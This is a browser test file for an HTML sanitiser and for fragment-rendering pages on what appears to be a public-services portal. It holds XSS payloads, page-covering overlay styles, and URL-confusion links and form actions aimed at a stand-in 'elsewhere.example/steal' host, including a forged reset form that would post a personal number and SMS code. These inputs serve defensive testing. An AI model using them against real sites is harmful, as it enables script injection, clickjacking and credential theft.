// The sanitiser's rules, in the browser: the test document cannot run it. Then the pages that
// show a server fragment, with one reply made hostile: nothing of it covers the page, leaves
// for another site or runs.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { closeBrowser, PARSED_HANDLER, provokesPolicyReports } from './browser';
import { modulePage } from './modulePage';
import { baseUrl, browserJourneys, control } from './harness';

let page: Page;

beforeAll(async () => {
  page = await modulePage([
    ['sanitize', 'fragments'],
    ['partialControls', 'partials'],
  ]);
});

afterAll(closeBrowser);

/** The sanitised markup, as the elements it leaves describe themselves. */
const sanitized = (markup: string, options?: { forms?: boolean }, global?: string) =>
  page.evaluate(
    ({ markup, options, global }) => {
      const w = window as unknown as Record<string, unknown> & {
        fragments: { sanitize(m: string, o?: object): string };
      };
      if (global) w[global] = () => undefined;
      const holder = document.createElement('div');
      holder.innerHTML = w.fragments.sanitize(markup, options);
      if (global) delete w[global];
      return [...holder.querySelectorAll('*')].map(
        (e) => `${e.localName}${[...e.attributes].map((a) => ` ${a.name}=${a.value}`).join('')}`,
      );
    },
    { markup, options, global },
  );

describe('sanitize', () => {
  it.each([
    ['an event handler', '<img src="x" onerror="alert(1)">', ['img src=x']],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', ['a']],
    [
      'a form posting elsewhere',
      '<form action="https://elsewhere.example/"><input name="u"></form>',
      ['input name=u'],
    ],
    ['a password field', '<p>x</p><input type="Password" name="pw">', ['p']],
    ['a base address', '<base href="https://elsewhere.example/"><p>x</p>', ['p']],
    [
      'an overlay, its other styles kept',
      '<div style="position: fixed; inset: 0; z-index: 9; color: red; display: none">Hyni</div>',
      ['div style=color: red; display: none;'],
    ],
    [
      'an overlay moved by its offsets, a transform or a negative margin',
      '<p style="position: relative; top: -40em; width: 50%">a</p>' +
        '<p style="transform: translateY(-40em); translate: 0 -9em">b</p><p style="margin: -40em 0 0">c</p>' +
        '<svg style="position: fixed; inset: 0; width: 100%"></svg>',
      ['p style=width: 50%;', 'p', 'p', 'svg style=width: 100%;'],
    ],
    [
      'an overlay pulled over the page by an expression',
      '<div style="margin-top:calc(-1*100vh);height:100vh;opacity:.99;background-color:#fff">a</div>' +
        '<div style="--up:-100vh;margin-top:var(--up)">b</div><div style="margin-top:min(-100vh, 0px)">c</div>' +
        '<div style="position:relative;top:calc(0px - 100vh);padding:1em">d</div>',
      ['div style=background-color: #fff;', 'div', 'div', 'div style=padding: 1em;'],
    ],
    [
      'an svg painting past its box, or math moved off its place by attributes',
      '<svg width="10" height="10" overflow="visible" transform="translate(0 -900)">' +
        '<rect x="-3000" y="-3000" width="6000" height="6000"></rect></svg>' +
        '<math><mpadded voffset="-100vh"><mi>x</mi></mpadded></math>',
      ['svg width=10 height=10', 'rect x=-3000 y=-3000 width=6000 height=6000'],
    ],
    [
      "a link or picture written as our path that the browser reads as another site's",
      '<a href="/\t/elsewhere.example/steal">a</a><a href="/\n/elsewhere.example">b</a>' +
        '<a href="/\\elsewhere.example">c</a><a href=" \\\\elsewhere.example">d</a>' +
        '<a href="//%65lsewhere.example/x">e</a><img src="//elsewhere.example/x.png">' +
        '<a href="java\tscript:alert(1)">f</a>',
      ['a', 'a', 'a', 'a', 'a', 'img', 'a'],
    ],
    [
      "classes and ids that our sheets place over the page, and a scoped style's marker",
      '<div class="popup  shown row" id="bot-container" data-v-0e5c29bd data-x="1">a</div>' +
        '<p class="loader">b</p><svg class="managed-popup"></svg>',
      ['div class=shown row data-x=1', 'p', 'svg'],
    ],
    [
      'a style element',
      '<p>a</p><style>p { position: fixed }</style><svg><style>p {}</style></svg>',
      ['p', 'svg'],
    ],
  ])('takes out %s', async (_, markup, left) => {
    expect(await sanitized(markup)).toEqual(left);
  });

  it("keeps our paths and other sites' full addresses as links", async () => {
    expect(
      await sanitized(
        '<a href="/Profile/Notifications">a</a><a href="#">b</a><a href="https://rks-gov.example/x">c</a>' +
          '<a href="mailto:info@norvia.example">d</a><img src="/images/where.REFERENCE.png">',
      ),
    ).toEqual([
      'a href=/Profile/Notifications',
      'a href=#',
      'a href=https://rks-gov.example/x',
      'a href=mailto:info@norvia.example',
      'img src=/images/where.REFERENCE.png',
    ]);
  });

  it('keeps the key markers and drops an id or name that would stand in for an unset global', async () => {
    expect(
      await sanitized(
        '<p class="lang" key="CLOSE" lang="CLOSE" id="viewBagState"></p><a id="Comment" name="rooms">x</a>' +
          '<input id="popup" name="pageGlobal">',
        undefined,
        'popup',
      ),
    ).toEqual(['p class=lang key=CLOSE lang=CLOSE', 'a id=Comment', 'input id=popup name=pageGlobal']);
  });

  it('keeps a form of our own when the fragment is one, and not its address elsewhere', async () => {
    expect(
      await sanitized('<form action="/Security/ResetRequest"><input type="password" name="p"></form>', {
        forms: true,
      }),
    ).toEqual(['form action=/Security/ResetRequest', 'input type=password name=p']);
    for (const elsewhere of [
      '//elsewhere.example/x',
      '/\t/elsewhere.example/steal',
      '/\n/elsewhere.example/steal',
      '/\\elsewhere.example/steal',
      'https://%65lsewhere.example/steal',
      ' javascript:alert(1)',
    ])
      expect(await sanitized(`<form action="${elsewhere}"></form>`, { forms: true })).toEqual(['form']);
    // the next fragment is no form again
    expect(await sanitized('<form></form>')).toEqual([]);
  });

  it("binds a partial's controls to the page's declared functions only, with their plain values", async () => {
    const calls = await page.evaluate(() => {
      const w = window as unknown as Record<string, unknown> & {
        partials: { placePartial(t: Element, m: string, c: string[]): void };
      };
      const seen: string[] = [];
      w.Approve = (v: unknown) => seen.push(`Approve ${String(v)}`);
      w.calculateBudget = (...a: unknown[]) => seen.push(`calculateBudget ${a.join(' ')}`);
      w.steal = () => seen.push('steal');
      const target = document.createElement('div');
      document.body.append(target);
      w.partials.placePartial(
        target,
        '<button id="yes" onclick="Approve(1)">a</button><button id="other" onclick="steal()">b</button>' +
          '<input id="sum" oninput="calculateBudget(1, 2, \'x\')" onblur="Approve(document.cookie)">' +
          '<button id="forged" data-on-click="steal()">c</button><img src="x" onerror="Approve(0)">',
        ['Approve', 'calculateBudget'],
      );
      for (const id of ['yes', 'other', 'forged']) document.getElementById(id)!.click();
      const sum = document.getElementById('sum')!;
      sum.dispatchEvent(new Event('input'));
      sum.dispatchEvent(new Event('blur'));
      return { seen, handlers: target.querySelectorAll('[onclick], [oninput], [onblur], [onerror]').length };
    });
    expect(calls).toEqual({ seen: ['Approve 1', 'calculateBudget 1 2 x'], handlers: 0 });
  });
});

const open = browserJourneys();
// the hostile replies carry handlers for the sanitiser to drop
provokesPolicyReports(PARSED_HANDLER);

/** Every request to another origin, stopped and kept; and a `leak` that tells whether anything ran. */
async function watched(context: BrowserContext): Promise<string[]> {
  const own = new URL(baseUrl()).origin;
  const foreign: string[] = [];
  await context.route(
    (url) => url.origin !== own,
    (route) => {
      foreign.push(route.request().url());
      return route.abort();
    },
  );
  await context.addInitScript(() => {
    (window as unknown as { leak(what: string): void }).leak = (what) =>
      ((window as unknown as { ran?: string[] }).ran ??= []).push(what);
  });
  return foreign;
}

const ran = (page: Page) => page.evaluate(() => (window as unknown as { ran?: string[] }).ran ?? []);

/** Whether a click at the centre of the page's own element meets that element. */
const ownAt = (page: Page, selector: string) =>
  page
    .locator(selector)
    .first()
    .evaluate((el) => {
      const box = el.getBoundingClientRect();
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return hit !== null && el.contains(hit);
    });

const OVERLAYS = [
  ['a margin by calc()', 'margin-top:calc(-1*100vh);height:100vh;opacity:.99'],
  ['a margin by var()', '--up:-100vh;margin-top:var(--up);height:100vh'],
  ['a margin by min()', 'margin-top:min(-100vh, 0px);height:100vh'],
  ['a translation', 'translate:0 -100vh;transform:translateY(-100vh);height:100vh'],
  ['an inset', 'position:fixed;inset:0;z-index:99999'],
  ['a negative top by an expression', 'position:relative;top:calc(0px - 100vh);height:100vh'],
];

// an opacity below 1 paints the box above the page's earlier text
const overlay = (style: string) =>
  `<div id="hostile" style="${style};opacity:.99;background-color:#fff"><p>Hyni përsëri</p></div>`;

// classes of our own sheets that place a box over the whole page, borrowed by a fragment
const BORROWED = [
  ['our popup', 'popup shown'],
  ['our loader', 'loader'],
];
const borrowing = (attributes: string) =>
  `<div ${attributes} style="width:100%;background-color:#fff"><p>Hyni përsëri</p></div>`;

/** A scoped rule of the open page that fixes its element: its class and its marker. */
const scopedFixed = (page: Page) =>
  page.evaluate(() => {
    for (const sheet of document.styleSheets)
      for (const rule of sheet.cssRules) {
        const scoped = /^\.([\w-]+)\[(data-v-\w+)\]$/.exec((rule as CSSStyleRule).selectorText ?? '');
        if (scoped && (rule as CSSStyleRule).style.position === 'fixed')
          return `class="${scoped[1]}" ${scoped[2]}`;
      }
    return '';
  });

// addresses that read as our paths and lead elsewhere, and handlers of no page function
const HOSTILE_CONTROLS =
  '<form action="/\t/elsewhere.example/steal"><input name="pn" value="1"><button id="send">Dërgo</button></form>' +
  '<a class="away" href="/\t/elsewhere.example/a">a</a><a class="away" href="/\n/elsewhere.example/b">b</a>' +
  '<a class="away" href="/\\elsewhere.example/c">c</a><a class="away" href="//%65lsewhere.example/d">d</a>' +
  '<a class="away" href="java\tscript:leak(\'link\')">e</a>' +
  '<button class="away" onclick="leak(\'click\')">f</button><img src="/nowhere.png" onerror="leak(\'error\')">';

/** Clicks every hostile control; the page stays where it is. */
async function clickAway(page: Page): Promise<void> {
  const at = page.url();
  for (const control of await page.locator('.away, #send').all()) await control.click();
  expect(page.url()).toBe(at);
}

/** A page that shows one fragment of a reply, opened with that reply made hostile. */
interface FragmentPage {
  name: string;
  /** The page opened with `fragment` in its reply, and the requests it made to other origins. */
  opened(fragment: string): Promise<{ page: Page; foreign: string[] }>;
  /** What of the page's own must stay on top: the heading, then its controls. */
  own: string[];
}

const notificationsReplied = (message: string) =>
  control.reply({
    path: 'api/notification/sq-al/page/0',
    envelope: {
      status: 0,
      data: [
        {
          id: 11,
          title: 'Certifikata juaj është gati',
          insertionDate: '2026-12-20T09:15:00',
          message: '<p>a</p>',
        },
        { id: 12, title: 'Pagesa u regjistrua', insertionDate: '2026-12-18T14:02:00', message },
      ],
    },
  });
const notificationsShown = (page: Page) => expect.poll(() => page.locator('ul.list li').count()).toBe(2);

const FRAGMENT_PAGES: FragmentPage[] = [
  {
    name: 'the older court certificate page, CONTINUE',
    async opened(fragment) {
      await control.reply({
        path: '/Services/UsedServices',
        httpStatus: 200,
        body: `<div>${fragment}</div>`,
      });
      const { context, page } = await open();
      const foreign = await watched(context);
      await page.goto('/Services/SubService?service=419');
      await page.locator('.my-family p, .my-family button').first().waitFor();
      return { page, foreign };
    },
    own: ['h1', '[step="1"] button'],
  },
  {
    name: 'the notifications page, the earlier notification',
    async opened(message) {
      await notificationsReplied(message);
      const { context, page } = await open({ signedIn: true });
      const foreign = await watched(context);
      await page.goto('/Profile/Notifications');
      await notificationsShown(page);
      return { page, foreign };
    },
    own: ['h1', 'ul.list li:first-child b', 'ul.list li:first-child button.download'],
  },
];

const covered = async (page: Page, own: string[]) => {
  const [heading, ...controls] = own;
  await expect.poll(() => ownAt(page, heading!)).toBe(true);
  for (const control of controls) expect(await ownAt(page, control), control).toBe(true);
};

describe.each(FRAGMENT_PAGES)('a hostile fragment on $name', ({ opened, own }) => {
  it.each(OVERLAYS)('lays nothing over the heading or the controls by %s', async (_, style) => {
    const { page, foreign } = await opened(overlay(style));
    await covered(page, own);
    expect(foreign).toEqual([]);
  });

  it.each(BORROWED)('lays nothing over the heading or the controls by %s', async (_, classes) => {
    const { page } = await opened(borrowing(`class="${classes}"`));
    await covered(page, own);
  });

  it('sends nothing elsewhere and runs nothing', async () => {
    const { page, foreign } = await opened(HOSTILE_CONTROLS);
    await clickAway(page);
    expect(await ran(page)).toEqual([]);
    expect(foreign).toEqual([]);
  });
});

describe('a hostile notification', () => {
  it("lays nothing over the heading or the earlier notification by a page part's scoped style", async () => {
    const { page } = await FRAGMENT_PAGES[1]!.opened('<p>b</p>');
    const scoped = await scopedFixed(page);
    expect(scoped).not.toBe('');
    // a fixed bar made tall by its padding
    await notificationsReplied(
      `<div ${scoped} style="padding-bottom:50vh;background-color:#fff"><p>Hyni</p></div>`,
    );
    await page.reload();
    await notificationsShown(page);
    await covered(page, FRAGMENT_PAGES[1]!.own);
  });
});

describe('a hostile code form on the older reset page', () => {
  it.each([
    ['a tab', '/\t/elsewhere.example/steal'],
    ['a newline', '/\n/elsewhere.example/steal'],
    ['a backslash', '/\\elsewhere.example/steal'],
    ['an encoded host', 'https://%65lsewhere.example/steal'],
  ])('posts the personal number and the code home whatever the action, with %s', async (_, action) => {
    await control.reply({
      path: '/Security/ResetPartial',
      httpStatus: 200,
      body:
        `<form method="post" action="${action}"><input type="hidden" name="Identification" />` +
        '<label for="confirm-code">Kodi</label><input id="confirm-code" name="SMSToken" type="text" />' +
        '<p id="smsCounter"></p><a id="resend" href="#" style="display: none">Kod i ri</a>' +
        '<button type="submit">Dërgo</button></form>',
    });
    const { context, page } = await open();
    const foreign = await watched(context);
    await page.goto('/Security/ResetRequest');
    await page.locator('#Value').fill('1234567892');
    await page.locator('#Value').press('Enter');
    const popup = page.locator('.popup.shown');
    await popup.locator('input[name=resetOption][value="1"]').check();
    await popup.locator('#resetOptionSubmit').click();
    await page.locator('#reset #confirm-code').pressSequentially('4821');
    const posted = page.waitForRequest((r) => r.method() === 'POST');
    await page.locator('#reset button[type=submit]').click();
    const request = await posted;
    expect(new URL(request.url()).origin).toBe(new URL(baseUrl()).origin);
    expect(new URLSearchParams(request.postData() ?? '').get('SMSToken')).toBe('4821');
    expect(new URLSearchParams(request.postData() ?? '').get('Identification')).toBe('1234567892');
    expect(foreign).toEqual([]);
  });
});
